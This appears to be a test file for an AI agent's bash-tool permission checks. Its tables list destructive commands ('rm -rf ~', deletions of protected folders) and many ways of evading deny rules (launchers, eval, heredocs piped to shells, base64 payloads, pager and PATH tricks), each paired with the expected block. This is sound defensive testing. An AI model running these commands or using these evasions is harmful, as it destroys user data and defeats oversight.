// Shell commands through the whole road a call takes before it runs: the bash tool's
// own check, the permission mode, the rules of permissions.json judged part by part,
// the grants, and the question to the user. A command "ran" when the host was asked
// to start it.
import { describe, expect, it } from "vitest";
import { createConversation } from "../../engine/conversation";
import type { ChatMessage } from "../../engine/messages";
import type { PermissionMode } from "../../engine/permission_types";
import {
  ApprovalQueue,
  createPermissionService,
  isReadOnlyTool,
  PermissionModeService,
  PermissionPolicy,
  type ApprovalAnswer,
  type GrantRule,
  type PermissionRule,
  type PolicyStore,
  type ToolApprovalItem,
} from "../../engine/permissions";
import { collect, toolContext } from "../../engine/tests/helpers";
import { runToolStream } from "../../engine/tool_pipeline";
import type { WorkdirLocator } from "../../engine/workdir";
import type { ShellExecOptions } from "../../platform/shell";
import { createBashTool, type BashHost } from "./bash_tool";

type Outcome = "ran" | "asked" | "refused" | "denied";

function memoryStore(text: string | null): PolicyStore & { text: string | null } {
  const store = {
    text,
    read: () => Promise.resolve(store.text),
    write: (t: string) => {
      store.text = t;
      return Promise.resolve();
    },
    keepBroken: () => Promise.resolve(),
  };
  return store;
}

function recordingHost(files: Map<string, string>): { host: BashHost; started: string[] } {
  const started: string[] = [];
  const host: BashHost = {
    platform: () => Promise.resolve("linux"),
    exec(options: ShellExecOptions, onEvent) {
      started.push(options.args.at(-1) ?? "");
      setTimeout(() => onEvent({ type: "exit", code: 0, timeout: false, cancelled: false, totalLines: 0, totalBytes: 0 }), 0);
      return Promise.resolve({ id: 1 });
    },
    cancel: () => Promise.resolve(),
    cleanup: () => Promise.resolve(),
    resultsFolder: (conv) => Promise.resolve(`/docs/tool-results/${conv}`),
    joinPath: (...parts) => Promise.resolve(parts.join("/")),
    exists: (p) => Promise.resolve(files.has(p)),
    mkdirAll: () => Promise.resolve(),
    readText: (p) => Promise.resolve(files.get(p) ?? ""),
    protectedPlaces: () => Promise.resolve({ home: HOME, documents: DOCUMENTS }),
  };
  return { host, started };
}

const HOME = "/home/ada";
const DOCUMENTS = "/home/ada/Documents";

interface Setup {
  rules?: Omit<PermissionRule, "source">[];
  /** Tools trusted for good, as an older permissions.json holds them. */
  tools?: string[];
  /** The conversation's working folder; "/work/conv" unless given. */
  cwd?: string;
}

/** One application: a policy file, a mode, the queue, the service and the bash tool. */
async function application(setup: Setup, mode: PermissionMode = "default") {
  const store = memoryStore(
    JSON.stringify({
      version: 2,
      rules: (setup.rules ?? []).map((r) => ({ ...r, source: "user" })),
      tools: Object.fromEntries((setup.tools ?? []).map((t) => [t, "always"])),
    }),
  );
  const policy = await PermissionPolicy.load(store);
  const modes = new PermissionModeService({ getItem: () => null, setItem: () => {} });
  if (mode === "plan") modes.enterPlanMode();
  else modes.setMode(mode);
  const queue = new ApprovalQueue();
  const service = createPermissionService({ policy: () => Promise.resolve(policy), mode: modes, isReadOnly: isReadOnlyTool, queue });
  /** The working folder's files, by path. */
  const files = new Map<string, string>();
  const { host, started } = recordingHost(files);
  const locator = { ensureWorkdir: () => Promise.resolve(setup.cwd ?? "/work/conv") } as unknown as WorkdirLocator;
  const tool = createBashTool({ locator, host });
  const conversation = createConversation({ id: "conv_1_abcdef" });
  const context = toolContext({
    conversationId: conversation.id,
    citationStore: conversation.citationStore,
    discoveredTools: conversation.discoveredTools,
  });
  let calls = 0;
  /** Runs one call; an approval it asks for is answered with `answer`. */
  async function run(command: string, answer: ApprovalAnswer = "deny") {
    const asked: ToolApprovalItem[] = [];
    const unsubscribe = queue.subscribe(() => {
      const item = queue.getSnapshot();
      if (item?.kind !== "approval") return;
      asked.push(item);
      queue.complete(item.id);
      item.decide(answer);
    });
    const before = started.length;
    const sink = (m: ChatMessage) => {
      conversation.messages.push(m);
      return Promise.resolve();
    };
    calls += 1;
    const events = await collect(
      runToolStream({ id: `call_${calls}`, name: "bash", argumentsJson: "", parsed: { command } }, context, conversation, [tool], sink, {
        maxToolResultChars: 50_000,
        permissionService: service,
      }),
    );
    unsubscribe();
    const done = events.at(-1);
    const result = done?.type === "tool_result_done" ? done.result : "";
    return { asked, ran: started.length > before, result };
  }
  async function outcome(command: string): Promise<Outcome> {
    const { asked, ran, result } = await run(command);
    if (asked.length > 0) return "asked";
    if (ran) return "ran";
    if (result.startsWith("权限被拒:")) return "refused";
    if (result.startsWith("用户拒绝执行:") || result.startsWith("当前处于规划模式")) return "denied";
    throw new Error(`unexpected result: ${result}`);
  }
  return { policy, store, files, run, outcome };
}

const allow = (content: string, matchMode: PermissionRule["matchMode"] = "prefix") => ({ toolName: "bash", content, matchMode, behavior: "allow" as const });
const deny = (content: string, matchMode: PermissionRule["matchMode"] = "wildcard") => ({ toolName: "bash", content, matchMode, behavior: "deny" as const });
const askRule = (content: string) => ({ toolName: "bash", content, matchMode: "prefix" as const, behavior: "ask" as const });

const SETUPS = {
  none: {},
  npmTest: { rules: [allow("npm test")] },
  denyRm: { rules: [deny("rm *")], tools: ["bash"] },
  denyPush: { rules: [deny("git push *")], tools: ["bash"] },
  everyCommand: { tools: ["bash"] },
  mixed: {
    rules: [allow("npm test"), allow("git status"), allow("ls"), allow("date", "exact"), deny("git push *"), askRule("git commit")],
  },
  commit: { rules: [allow("git commit")] },
  arithmetic: { rules: [allow("let"), allow("declare"), allow("printf"), allow("test"), allow("[["), allow("echo"), allow("cat")] },
  /** Every command trusted, working inside the documents folder as the application's working folders do. */
  canary: { tools: ["bash"], cwd: `${DOCUMENTS}/kelvro/work/conv` },
  gitStatus: { rules: [allow("git status")] },
} satisfies Record<string, Setup>;

/**
 * Commands the safety analysis may also refuse outright: "held" is either that
 * refusal or what the mode does without any rule (ask; run in bypass; deny in plan).
 * Either way no rule lets them run unasked.
 */
type Expected = Outcome | "held";

// [setup, command, outcome in the default mode]
const TABLE: Array<[keyof typeof SETUPS, string, Expected]> = [
  ["none", "ls -la", "asked"],
  ["none", "git status", "asked"],
  ["none", "echo $(date)", "refused"],
  ["none", "cat <(ls)", "refused"],
  ["none", "echo {a,b}", "refused"],
  ["none", "ls `pwd`", "refused"],

  ["npmTest", "npm test", "ran"],
  ["npmTest", "npm test x", "ran"],
  ["npmTest", "npm test -- --watch", "ran"],
  ["npmTest", "npm test x; rm -rf victim", "asked"],
  ["npmTest", "npm test x\nrm -rf victim", "asked"],
  ["npmTest", "npm test x; rm -rf ~", "held"],
  ["npmTest", "npm test x\nrm -rf ~", "held"],
  ["npmTest", "npm test && rm -rf victim", "asked"],
  ["npmTest", "npm test || rm -rf victim", "asked"],
  ["npmTest", "npm test | rm -rf victim", "asked"],
  ["npmTest", "npm test & rm -rf victim", "asked"],
  ["npmTest", "npm test $(rm -rf victim)", "refused"],
  ["npmTest", "npm test `rm -rf victim`", "refused"],
  ["npmTest", "npm test 'a;b'", "ran"],
  ["npmTest", 'npm test "x; rm -rf victim"', "ran"],
  ["npmTest", "npm testing", "asked"],
  ["npmTest", "npm test > out.txt", "asked"],
  ["npmTest", "npm test < in.txt", "asked"],
  ["npmTest", "npm test 2>&1", "ran"],
  ["npmTest", "npm test; npm test x", "ran"],
  ["npmTest", "npm test | tee log", "asked"],
  ["npmTest", "npm test &", "ran"],
  ["npmTest", "(npm test)", "ran"],
  ["npmTest", "time npm test", "asked"],
  ["npmTest", "cd sub && npm test", "asked"],
  ["npmTest", "npm run build", "asked"],
  ["npmTest", "NODE_ENV=x npm test", "asked"],
  ["npmTest", "PATH=.; npm test", "asked"],
  ["npmTest", "if npm test; then rm -rf victim; fi", "asked"],
  ["npmTest", "for f in a; do npm test; done", "asked"],
  ["npmTest", "bash -c 'npm test'", "asked"],
  ["npmTest", "sh -c 'npm test; rm -rf victim'", "asked"],
  ["npmTest", "npm test \\\n  --coverage", "ran"],
  // Options that change what the script runner runs are not covered by a prefix grant.
  ["npmTest", "npm test --script-shell=/usr/bin/python3", "asked"],
  ["npmTest", "npm test --script-shell /usr/bin/python3", "asked"],
  ["npmTest", "npm test --node-options=--require=./x.js", "asked"],
  ["npmTest", "npm test --prefix ../other", "asked"],
  ["npmTest", "npm test -- --grep x", "ran"],

  ["denyRm", "rm -rf x", "denied"],
  ["denyRm", "ls", "ran"],
  ["denyRm", "/bin/rm -f v", "denied"],
  ["denyRm", "command rm -f v", "denied"],
  ["denyRm", "cd x && rm -f v", "denied"],
  ["denyRm", "builtin rm v", "denied"],
  ["denyRm", "exec rm -f v", "denied"],
  ["denyRm", "env FOO=1 rm -f v", "denied"],
  ["denyRm", "env -i PATH=/bin rm -f v", "denied"],
  ["denyRm", "nice -n 5 rm -f v", "denied"],
  ["denyRm", "nohup rm -f v", "denied"],
  ["denyRm", "time rm -f v", "denied"],
  ["denyRm", "timeout 5 rm -f v", "denied"],
  ["denyRm", "timeout -s KILL 5 /usr/bin/rm -f v", "denied"],
  ["denyRm", "nohup nice timeout 9 rm -f v", "denied"],
  ["denyRm", "find . -name x | xargs rm -f", "denied"],
  ["denyRm", "find . -name x | xargs -0 -n 1 rm -f", "denied"],
  ["denyRm", "ls; rm -f v", "denied"],
  ["denyRm", "ls | rm -f v", "denied"],
  ["denyRm", "X=1 rm -f v", "denied"],
  ["denyRm", "sh -c 'rm -f v'", "denied"],
  ["denyRm", "eval rm -f v", "denied"],
  ["denyRm", "(cd x; rm -f v)", "denied"],
  ["denyRm", "for f in v; do rm -f $f; done", "denied"],
  ["denyRm", "echo rm -f v", "ran"],
  ["denyRm", "git rm -f v", "asked"],
  ["denyRm", "rmdir x", "asked"],
  ["denyRm", "X=rm; $X -f v", "asked"],
  // Assignments whose value is quoted are still assignments.
  ["denyRm", 'A="1" rm -f v', "denied"],
  ["denyRm", "A='' rm -rf v", "denied"],
  ["denyRm", 'env A="x" rm -rf v', "denied"],
  // Launchers are seen through.
  ["denyRm", "sudo rm -rf v", "denied"],
  ["denyRm", "sudo -u root rm -f v", "denied"],
  ["denyRm", "doas rm -f v", "denied"],
  ["denyRm", "setsid rm -f v", "denied"],
  ["denyRm", "setsid -w rm -f v", "denied"],
  ["denyRm", "taskset -c 0 rm -f v", "denied"],
  ["denyRm", "ionice -c 3 rm -f v", "denied"],
  ["denyRm", "flock ./lk rm -f v", "denied"],
  ["denyRm", "flock -n ./lk rm -f v", "denied"],
  ["denyRm", "chrt -i 0 rm -f v", "denied"],
  ["denyRm", "unshare -r rm -f v", "denied"],
  ["denyRm", "watch -n 1 rm -f v", "denied"],
  ["denyRm", "busybox rm -f v", "denied"],
  ["denyRm", "stdbuf -oL rm -f v", "denied"],
  ["denyRm", "stdbuf -o L rm -f v", "denied"],
  ["denyRm", "time -p rm -f v", "denied"],
  ["denyRm", "nohup setsid nice -n 1 rm -f v", "denied"],
  // Commands carried in arguments are read as shell where their form is known.
  ["denyRm", "find . -name v -exec /bin/rm {} +", "denied"],
  ["denyRm", "find . -name v -execdir rm -f {} +", "denied"],
  ["denyRm", "trap 'rm -f v' EXIT", "denied"],
  ["denyRm", "script -qc 'rm -f v' /dev/null", "denied"],
  ["denyRm", "script --command 'rm -f v' /dev/null", "denied"],
  ["denyRm", "su -c 'rm -f v'", "denied"],
  ["denyRm", "su root -c 'rm -f v'", "denied"],
  ["denyRm", "flock ./lk -c 'rm -f v'", "denied"],
  ["denyRm", "env -S 'rm -f v'", "denied"],
  ["denyRm", "bash -c 'rm -f v'", "denied"],
  ["denyRm", "bash -lc 'ls; rm -f v'", "denied"],
  ["denyRm", "eval 'rm -f v'", "denied"],
  ["denyRm", "timeout 5 bash -c 'rm -f v'", "denied"],
  ["denyRm", "xargs rm -f < list", "denied"],
  ["denyRm", "git -c alias.x='!rm -f v' x", "denied"],
  ["denyRm", "awk 'BEGIN{system(\"rm -f v\")}'", "denied"],
  ["denyRm", "perl -e 'system(\"rm -f v\")'", "denied"],
  ["denyRm", "python3 -c 'import os; os.system(\"rm -f v\")'", "denied"],
  // Carried commands whose text is only known when they run: asked while a deny rule exists.
  ["denyRm", "awk '{system($0)}' list", "asked"],
  ["denyRm", "perl -e 'system($ARGV[0])' x", "asked"],
  ["denyRm", "python3 -c 'import subprocess; subprocess.run(open(\"c\").read(), shell=True)'", "asked"],
  ["denyRm", "echo x | sh", "asked"],
  ["denyRm", "git -c core.pager=less log", "asked"],
  ["denyRm", "ls | xargs echo", "asked"],
  ["denyRm", "ls | parallel echo", "asked"],
  ["denyRm", "find . -name v -exec echo {} +", "asked"],
  // Code of its own cannot be read: where a deny rule exists, it asks.
  ["denyRm", "awk '{print $1}' f", "asked"],
  ["denyRm", "python3 -c 'print(1)'", "asked"],
  ["denyRm", "trap - EXIT", "asked"],

  ["denyPush", 'GIT_TRACE="1" git push --force', "denied"],
  ["denyPush", "git -C . push --force", "denied"],
  ["denyPush", "git --no-pager -c user.name=x push", "denied"],
  ["denyPush", "git --git-dir=.git --work-tree=. push", "denied"],
  ["denyPush", "git -C . status", "ran"],
  ["denyRm", "ls > out.txt", "asked"],
  ["denyRm", "ls\nwhoami", "asked"],

  ["everyCommand", "uname -a", "ran"],
  ["everyCommand", "ls -la && pwd", "ran"],
  ["everyCommand", "X=ls; $X", "ran"],
  ["everyCommand", "echo hi > hello.txt", "asked"],
  ["everyCommand", "echo 你好 > hello.txt && ls -la", "asked"],
  ["everyCommand", "ls\npwd", "asked"],

  ["mixed", "ls -la && git status", "ran"],
  ["mixed", "date", "ran"],
  ["mixed", "date +%s", "asked"],
  ["mixed", "git status; git push origin main", "denied"],
  ["mixed", "/usr/bin/git push origin", "denied"],
  ["mixed", "command git push x", "denied"],
  ["mixed", "git commit -m 'x'", "asked"],
  ["mixed", "ls && git commit -m x", "asked"],
  ["mixed", "ls | wc -l", "asked"],
  ["mixed", "git status && (ls; date)", "ran"],
  ["mixed", "git -C x status", "asked"],
  ["mixed", "git status 'a b'", "ran"],
  ['mixed', 'ls "$HOME"', "ran"],
  ["mixed", "ls $(date)", "refused"],

  ["commit", "git commit -m \"$(cat <<'EOF'\nFix the parser\n\nIt reads quotes now.\nEOF\n)\"", "ran"],
  ["commit", "git commit -m \"$(cat <<'EOF'\nmsg\nEOF\n)\" && git push", "held"],
  ["commit", "git commit -m \"$(cat <<'EOF' > f\nmsg\nEOF\n)\"", "held"],
  ["commit", "cat <<'EOF'\nmsg\nEOF", "asked"],

  ["arithmetic", "let x=1+2", "ran"],
  ["arithmetic", "let 'x=a[$(touch f)]'", "held"],
  ["arithmetic", "declare -i n='a[$(touch f)]'", "held"],
  ["arithmetic", "[[ 1 -eq 'a[$(touch f)]' ]]", "held"],
  ["arithmetic", "printf -v 'a[$(touch f)]' x", "held"],
  ["arithmetic", "test -v 'a[$(touch f)]'", "held"],
  ["arithmetic", "echo \"$(cat <<'EOF'\nx\nEOF\n)\"", "ran"],
  ["arithmetic", "$(cat <<'EOF'\ntouch f\nEOF\n)", "held"],

  // Refused in every mode: removal of the root, home or documents folder, however spelled.
  ["everyCommand", "setsid rm -rf ~", "refused"],
  ["everyCommand", "taskset -c 0 rm -rf ~/", "refused"],
  ["everyCommand", "setsid rm -rf /*", "refused"],
  ["everyCommand", "busybox rm -rf /", "refused"],
  ["everyCommand", "cd ~ && rm -rf ./*", "refused"],
  ["everyCommand", "cd && rm -rf *", "refused"],
  ["everyCommand", "cd / ; rm -rf usr/..", "refused"],
  ["everyCommand", "rm -rf /usr/..", "refused"],
  ["everyCommand", "rm -rf ~/Documents/../Documents", "refused"],
  ["everyCommand", "rm -rf ~/x/../Documents/", "refused"],
  ["everyCommand", "setsid -w rm -rf ~/Documents", "refused"],
  ["everyCommand", "bash -c 'rm -rf ~/Documents'", "refused"],
  ["everyCommand", "eval 'rm -rf $HOME'", "refused"],
  ["everyCommand", "sh -c \"bash -c 'rm -rf /'\"", "refused"],
  ["everyCommand", "find . -exec rm -rf ~ +", "refused"],
  ["everyCommand", "rm -rf ~/Documents/old", "ran"],
  ["everyCommand", "cd ~/project && rm -rf ./build", "ran"],
  ["everyCommand", "rm -rf ./x/..", "ran"],
  // Substitutions in places bash evaluates again later, even in single quotes.
  ["everyCommand", "b['$(touch c1)']=1", "refused"],
  ["everyCommand", "y='a[$(touch c2)]'; b[y]=1", "refused"],
  ["everyCommand", "PS4='$(touch c3)'; set -x; true", "refused"],
  ["everyCommand", "export PS4='$(touch c3)'", "refused"],
  ["everyCommand", "BASH_ENV='$(touch c4)' bash -c :", "refused"],
  ["everyCommand", "env ENV='`touch c5`' sh -c :", "refused"],
  ["everyCommand", "PROMPT_COMMAND='$(touch c5)' bash -i", "refused"],
  ["everyCommand", "eval 'echo $(touch c6)'", "refused"],
  ["everyCommand", "bash -c 'echo `touch c7`'", "refused"],
  ["everyCommand", "trap 'echo $(touch c8)' EXIT", "refused"],
  ["everyCommand", "b[1]=x", "ran"],
  ["everyCommand", "PS4='+ '; set -x; true", "ran"],
];

/**
 * Spellings an attacker tries, grouped by what the table of programs says of the program
 * they reach. With the deny rule `rm *` and every command trusted, none that deletes or
 * writes over a file runs unasked; in every mode, none removes a protected folder or runs a
 * substitution; a grant on `git status` lets nothing else run.
 */
const ATTACKS: Array<[keyof typeof SETUPS, string, Expected]> = [
  // Runs nothing else, unless a risky option makes it run or write: sed.
  ["denyRm", "sed -n '1e rm -f v' Makefile", "asked"],
  ["denyRm", "sed -i 's/a/b/' f", "asked"],
  ["denyRm", "sed -ni p f", "asked"],
  ["denyRm", "sed --in-pl=.bak s/a/b/ f", "asked"],
  ["denyRm", "sed 's/x/rm -f v/e' f", "asked"],
  ["denyRm", "sed 'w v' f", "asked"],
  ["denyRm", "sed -e p -e '1e rm -f v' f", "asked"],
  ["denyRm", "sed -f script.sed f", "asked"],
  ["denyRm", "sed -n '$W v' f", "asked"],
  ["denyRm", "sed -n '/x/{e rm -f v\n}' f", "asked"],
  ["denyRm", "sed -n 1p f", "ran"],
  ["denyRm", "sed 's/e/w/g' f", "ran"],
  // tar.
  ["denyRm", "tar -cf /dev/null --checkpoint=1 --checkpoint-action=exec='rm -f v' Makefile", "asked"],
  ["denyRm", "tar -cf /dev/null --checkpoint=1 --checkpoint-act=exec='rm -f v' Makefile", "asked"],
  ["denyRm", "tar -xf a.tar --to-command='rm -f v'", "asked"],
  ["denyRm", "tar -cf /dev/null -I 'rm -f v' x", "asked"],
  ["denyRm", "tar --use-compress-program='rm -f v' -cf /dev/null x", "asked"],
  ["denyRm", "tar --remove-files -cf /dev/null v", "asked"],
  ["denyRm", "tar -cf /dev/null --remove-fi v", "asked"],
  ["denyRm", "tar xf a.tar", "asked"],
  ["denyRm", "tar -xzf a.tgz", "asked"],
  ["denyRm", "tar -cf v x", "asked"],
  ["denyRm", "tar -cf host:/x v", "asked"],
  ["denyRm", "tar -tf a.tar", "ran"],
  ["denyRm", "tar -czf - src", "ran"],
  // find.
  ["denyRm", "find . -delete", "asked"],
  ["denyRm", "find -delete", "asked"],
  ["denyRm", "find . -name v -delete", "asked"],
  ["denyRm", "find . -fprint v", "asked"],
  ["denyRm", "find . -fprintf v %p", "asked"],
  ["denyRm", "find . -fls v", "asked"],
  ["denyRm", "find . -ok rm {} ;", "denied"],
  ["denyRm", "find . -name '*.ts'", "ran"],
  // rsync.
  ["denyRm", "rsync --remove-source-files v /tmp/x", "asked"],
  ["denyRm", "rsync --remove-sou v /tmp/x", "asked"],
  ["denyRm", "rsync -e 'sh -c \"rm -f v\"' x y:z", "asked"],
  ["denyRm", "rsync -avze ssh x /tmp/y", "asked"],
  ["denyRm", "rsync -a --delete empty/ ./", "asked"],
  ["denyRm", "rsync a host:b", "asked"],
  ["denyRm", "rsync -a src/ /tmp/copy/", "ran"],
  // git: a reading subcommand only, without settings, another exec path or an alias.
  ["denyRm", "git -c core.pager='rm -f v' log", "asked"],
  ["denyRm", "git -c core.fsmonitor='rm -f v' status", "asked"],
  ["denyRm", "git --config-env=core.pager=X log", "asked"],
  ["denyRm", "git --exec-path=. status", "asked"],
  ["denyRm", "git clean -fdx", "asked"],
  ["denyRm", "git checkout -- v", "asked"],
  ["denyRm", "git log --output=v", "asked"],
  ["denyRm", "git diff --ext-diff", "asked"],
  ["denyRm", "git grep -O'rm -f v' x", "held"],
  ["denyRm", "git st", "asked"],
  ["denyRm", "git -c alias.st='!rm -f v' st", "denied"],
  ["denyRm", "git status && git log -1 --oneline", "ran"],
  // Pagers, man and the other readers.
  ["denyRm", "less '+!rm -f v' f", "asked"],
  ["denyRm", "more '+!rm -f v' f", "asked"],
  ["denyRm", "less -k keys f", "asked"],
  ["denyRm", "man -P 'rm -f v' ls", "asked"],
  ["denyRm", "man --pager='rm -f v' ls", "asked"],
  ["denyRm", "sort -o v f", "asked"],
  ["denyRm", "sort --compress-program='rm -f v' f", "asked"],
  ["denyRm", "uniq f v", "asked"],
  ["denyRm", "xxd f v", "asked"],
  ["denyRm", "rg --pre 'rm -f v' x", "asked"],
  ["denyRm", "date -s now", "asked"],
  ["denyRm", "tree -o v", "asked"],
  ["denyRm", "ls -la | grep x | wc -l", "ran"],
  ["denyRm", "sort f | uniq -c | head", "ran"],
  ["denyRm", "command -v rm", "ran"],

  // Starts the command in its arguments: judged as that command.
  ["denyRm", "prlimit -- rm -f v", "denied"],
  ["denyRm", "prlimit --nofile=10 rm -f v", "denied"],
  ["denyRm", "setpriv rm -f v", "denied"],
  ["denyRm", "setpriv --reuid 1000 rm -f v", "denied"],
  ["denyRm", "nsenter -t 1 rm -f v", "denied"],
  ["denyRm", "faketime '2020-01-01' rm -f v", "denied"],
  ["denyRm", "numactl -C 0 rm -f v", "denied"],
  ["denyRm", "chroot / rm -f v", "denied"],
  ["denyRm", "pkexec rm -f v", "denied"],
  ["denyRm", "noglob rm -f v", "denied"],
  ["denyRm", "command -p rm -f v", "denied"],
  ["denyRm", "exec -a x rm -f v", "denied"],
  ["denyRm", "sudo -E -u root -- rm -f v", "denied"],
  ["denyRm", "env -u X rm -f v", "denied"],
  ["denyRm", "env -C /tmp rm -f v", "denied"],
  ["denyRm", "nice -- rm -f v", "denied"],
  ["denyRm", "timeout -k 1 5 rm -f v", "denied"],
  ["denyRm", "xargs -a list rm -f", "denied"],
  ["denyRm", "strace -f rm -f v", "asked"],
  ["denyRm", "time -o log rm -f v", "asked"],
  ["denyRm", "nohup ls", "ran"],

  // Reads its argument or its input as shell: the literal is read part by part.
  ["denyRm", "bash <<'EOF'\nrm -f v\nEOF", "denied"],
  ["denyRm", "echo 'rm -f v' | bash", "denied"],
  ["denyRm", "printf 'rm -f %s\\n' v | sh", "denied"],
  ["denyRm", "cat <<'EOF' | bash\nrm -f v\nEOF", "denied"],
  ["denyRm", "bash -s <<'EOF'\nrm -f v\nEOF", "denied"],
  ["denyRm", "sh <<< 'rm -f v'", "denied"],
  ["denyRm", "source /dev/stdin <<< 'rm -f v'", "denied"],
  ["denyRm", ". /dev/stdin <<< 'rm -f v'", "denied"],
  ["denyRm", "bash - <<'EOF'\nrm -f v\nEOF", "denied"],
  ["denyRm", "echo rm -f v | bash -x", "denied"],
  ["denyRm", "printf '%b' 'rm -f v' | bash", "denied"],
  ["denyRm", "zsh -c 'rm -f v'", "denied"],
  ["denyRm", "dash -c 'ls; rm -f v'", "denied"],
  ["denyRm", "su -c 'rm -f v' root", "denied"],
  ["denyRm", "watch rm -f v", "denied"],
  ["denyRm", 'eval "rm -f v"', "denied"],
  ["denyRm", "timeout 1 sh <<< 'rm -f v'", "denied"],
  ["denyRm", "busybox sh -c 'rm -f v'", "denied"],
  ["denyRm", "ls | xargs -I{} sh -c 'rm -f {}'", "denied"],
  ["denyRm", "echo cm0gLWYgdgo= | base64 -d | bash", "asked"],
  ["denyRm", "python3 - <<'EOF'\nimport os; os.remove('v')\nEOF", "asked"],
  ["denyRm", "bash < script.sh", "asked"],
  ["denyRm", "cat list | bash", "asked"],
  ["denyRm", "bash script.sh", "asked"],
  ["denyRm", "source ./env.sh", "asked"],
  ["denyRm", "ssh host rm -f v", "asked"],
  ["denyRm", "echo $CMD | bash", "held"],
  ["denyRm", "bash -c 'ls -la'", "ran"],
  ["denyRm", "echo ls | bash", "ran"],

  // Runs code of its own: what it does cannot be read, so it asks.
  ["denyRm", "perl -e 'system \"rm -f v\"'", "asked"],
  ["denyRm", "vim -es -c '!rm -f v' -c q", "asked"],
  ["denyRm", "make -f Makefile target", "asked"],
  ["denyRm", "make target", "asked"],
  ["denyRm", "python3 -c 'import os; os.remove(\"v\")'", "asked"],
  ["denyRm", "node -e 'require(\"fs\").unlinkSync(\"v\")'", "asked"],
  ["denyRm", "ruby -e 'File.delete(\"v\")'", "asked"],
  ["denyRm", "emacs --batch --eval '(delete-file \"v\")'", "asked"],
  ["denyRm", "npx rimraf v", "asked"],
  ["denyRm", "npm test", "asked"],
  // Programs the table does not know: they ask.
  ["denyRm", "unlink v", "asked"],
  ["denyRm", "shred -u v", "asked"],
  ["denyRm", "gzip v", "asked"],
  ["denyRm", "truncate -s0 v", "asked"],
  ["denyRm", "mv v /tmp", "asked"],
  ["denyRm", "cp /dev/null v", "asked"],
  ["denyRm", "ln -sf /dev/null v", "asked"],
  ["denyRm", "zip -m a.zip v", "asked"],
  // Quotes and escapes in the command word name the same program.
  ["denyRm", "\\rm -f v", "denied"],
  ["denyRm", "r\\m -f v", "denied"],
  ["denyRm", "'rm' -f v", "denied"],
  ["denyRm", "\"r\"m -f v", "denied"],
  ["denyRm", "{ rm -f v; }", "refused"],
  ["denyRm", "alias x=rm; x v", "asked"],
  ["denyRm", "git stash -u", "asked"],
  ["denyRm", "dd if=/dev/zero of=v count=0", "asked"],
  // Assignments may change what a program runs.
  ["denyRm", "PATH=.:$PATH ls", "asked"],
  ["denyRm", "GIT_PAGER='rm -f v' git log", "asked"],
  ["denyRm", "LD_PRELOAD=./x.so ls", "asked"],
  ["denyRm", "d=v; rm -f $d", "denied"],
  ["denyRm", "for f in v; do unlink $f; done", "asked"],

  // Refused in every mode: what bash will do to a protected folder, from the working folder inside the documents folder.
  ["canary", "bash <<'EOF'\nrm -rf ~\nEOF", "refused"],
  ["canary", "echo 'rm -rf ~' | bash", "refused"],
  ["canary", "printf 'rm -rf %s' ~/Documents | bash", "refused"],
  ["canary", "cat <<'EOF' | bash\nrm -rf ~\nEOF", "refused"],
  ["canary", "bash -s <<'EOF'\nrm -rf ~/Documents\nEOF", "refused"],
  ["canary", "bash <<< 'rm -rf ~'", "refused"],
  ["canary", "printf '%s\\n' 'rm -rf ~' | bash", "refused"],
  ["canary", "echo rm -rf ~ | sh", "refused"],
  ["canary", "cat <<EOF | bash\nrm -rf ~\nEOF", "refused"],
  ["canary", "sh -c 'cd ~; rm -rf Documents'", "refused"],
  ["canary", "rm -rf ~/Docu*", "refused"],
  ["canary", "rm -rf ~/D*", "refused"],
  ["canary", "rm -rf ~/Document[s]", "refused"],
  ["canary", "cd; rm -rf Docum?nts", "refused"],
  ["canary", 'rm -rf "$HOME"/Docu*', "refused"],
  ["canary", "rm -rf ${HOME}/Docu*", "refused"],
  ["canary", "rm -rf /home/*", "refused"],
  ["canary", "rm -rf /h*", "refused"],
  ["canary", "rm -rf ~ada", "refused"],
  ["canary", "rm -rf ~ada/Documents", "refused"],
  ["canary", "d=~/Documents; rm -rf $d", "refused"],
  ["canary", 'export d=$HOME; rm -rf "$d"', "refused"],
  ["canary", "declare d=~; rm -rf $d/", "refused"],
  ["canary", "echo ~/Documents | xargs rm -rf", "refused"],
  ["canary", "echo ~ | xargs rm -r", "refused"],
  ["canary", "find ~/Documents -delete", "refused"],
  ["canary", "find ~ -delete", "refused"],
  ["canary", "find ~/Documents -exec rm -rf {} +", "refused"],
  ["canary", "cd ../../../.. && rm -rf Documents", "refused"],
  ["canary", "rm -rf ../../../../Documents", "refused"],
  ["canary", "rm -rf ../../../../..", "refused"],
  ["canary", 'cd ~ && rm -rf "$PWD"', "refused"],
  ["canary", 'rm -rf "$PWD"/../../..', "refused"],
  ["canary", "rm -rf ../../..", "refused"],
  ["canary", "rm -rf -- ~//Documents//.", "refused"],
  ["canary", "rm --rec -f ~", "refused"],
  // Substitutions where a shell reads them from its input, or arithmetic evaluates a variable.
  ["canary", "source /dev/stdin <<< '$(touch M)'", "refused"],
  ["canary", "echo '$(touch M)' | bash", "refused"],
  ["canary", "echo 'echo `touch M`' | sh", "refused"],
  ["canary", "sh <<'EOF'\necho $(touch M)\nEOF", "refused"],
  ["canary", "y='a[$(touch M)]'; for ((i=y;0;)); do :; done", "refused"],
  ["canary", "y='$(touch M)'; ((y))", "refused"],
  // Their harmless look-alikes run.
  ["canary", "rm -rf ~/Documents/old", "ran"],
  ["canary", "rm -rf ./build", "ran"],
  ["canary", "find ~/Documents/old -delete", "ran"],
  ["canary", "echo 'rm -rf ~' | cat", "ran"],
  ["canary", "rm -rf ~/Doc*/kelvro/work/conv/tmp", "ran"],

  // A grant on `git status` runs git status, nothing else.
  ["gitStatus", "git status", "ran"],
  ["gitStatus", "git status --porcelain", "ran"],
  ["gitStatus", "git status; rm -f v", "asked"],
  ["gitStatus", "git status && sh -c 'touch M'", "asked"],
  ["gitStatus", "git -c core.fsmonitor='touch M' status", "asked"],
  ["gitStatus", "GIT_DIR=. git status", "asked"],
  ["gitStatus", "git status | bash", "asked"],
];

/** Bash is neither read-only nor an edit tool: auto and acceptEdits judge it as the default mode does. */
function expectedIn(mode: PermissionMode, inDefault: Expected): Outcome[] {
  if (inDefault === "refused") return ["refused"];
  const unrefused = inDefault === "held" ? "asked" : inDefault;
  const inMode = mode === "bypass" ? "ran" : mode === "plan" ? "denied" : unrefused;
  return inDefault === "held" ? [inMode, "refused"] : [inMode];
}

describe("shell commands through the tool's check, the mode and the rules", () => {
  const modes: PermissionMode[] = ["default", "auto", "acceptEdits", "bypass", "plan"];
  it.each([...TABLE, ...ATTACKS])("%s: %j → %s", async (setup, command, inDefault) => {
    for (const mode of modes) {
      const app = await application(SETUPS[setup], mode);
      const got = await app.outcome(command);
